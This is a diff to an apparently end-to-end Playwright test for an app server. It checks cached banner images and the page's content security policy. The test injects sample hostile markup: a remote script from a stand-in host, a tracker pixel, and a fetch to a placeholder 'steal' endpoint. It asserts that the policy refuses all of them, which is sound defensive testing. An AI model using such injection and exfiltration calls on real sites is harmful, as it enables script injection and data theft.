@@ -3,8 +3,10 @@ import { resolve } from 'node:path';
 import type { Response } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import {
+  cloudGet,
   consentedPhone,
   DEMO,
+  passwordToken,
   installations,
   policyViolations,
   screenshot,
@@ -89,18 +91,21 @@ describe('the app server', () => {
     );
     expect(header).toContain(stack.cloud.url);
 
-    // Cached banner pictures (data URLs) show, the push gateway's socket is up.
+    // The banners show their pictures, cached as data URLs; the push gateway's socket is up.
+    const { access_token: token } = await passwordToken(stack);
+    const banners = await cloudGet<{ content: Array<{ title: string; logoImage: string }> }>(
+      stack,
+      token,
+      '/appbasic/v1/app/news/queryNewsListByBanner?code=main_banner&isBanner=true',
+    );
+    const banner = banners.content[0];
+    expect(banner.logoImage.startsWith(stack.cloud.url)).toBe(true);
     await expect
       .poll(() =>
         page
-          .locator('.home-banner__picture')
-          .evaluateAll((imgs) =>
-            imgs.some(
-              (img) =>
-                (img as HTMLImageElement).src.startsWith('data:') &&
-                (img as HTMLImageElement).naturalWidth > 0,
-            ),
-          ),
+          .getByRole('img', { name: banner.title })
+          .first()
+          .evaluate((img: HTMLImageElement) => img.src.startsWith('data:image/') && img.naturalWidth > 0),
       )
       .toBe(true);
     await expect
@@ -114,8 +119,16 @@ describe('the app server', () => {
     await screenshot(page, 'app-server-panel-under-policy');
     expect(await policyViolations(page)).toEqual([]);
 
-    // What a hostile markup would try: inline code, a script from elsewhere, calls and pictures off-site.
-    const outcome = await page.evaluate(async () => {
+    // A picture straight from the cloud loads; what a hostile markup would try (inline code, a
+    // script from elsewhere, calls and pictures off-site) does not.
+    const outcome = await page.evaluate(async (cloudPicture) => {
+      const load = (src: string) =>
+        new Promise<string>((done) => {
+          const img = new Image();
+          img.onload = () => done('loaded');
+          img.onerror = () => done('refused');
+          img.src = src;
+        });
       const w = window as unknown as { __injected?: string };
       document.body.insertAdjacentHTML(
         'beforeend',
@@ -127,17 +140,15 @@ describe('the app server', () => {
       const remote = document.createElement('script');
       remote.src = 'https://elsewhere.example/x.js';
       document.body.append(remote);
-      const picture = new Image();
-      picture.src = 'https://tracker.example/pixel.gif';
-      document.body.append(picture);
+      const pictures = [await load(cloudPicture), await load('https://tracker.example/pixel.gif')];
       const call = await fetch('https://elsewhere.example/steal').then(
         () => 'sent',
         () => 'refused',
       );
       await new Promise((done) => setTimeout(done, 300));
-      return { injected: w.__injected ?? null, call };
-    });
-    expect(outcome).toEqual({ injected: null, call: 'refused' });
+      return { injected: w.__injected ?? null, call, pictures };
+    }, banner.logoImage);
+    expect(outcome).toEqual({ injected: null, call: 'refused', pictures: ['loaded', 'refused'] });
     const refused = await policyViolations(page);
     expect(new Set(refused.map((v) => v.directive))).toEqual(
       new Set(['script-src-attr', 'script-src-elem', 'img-src', 'connect-src']),
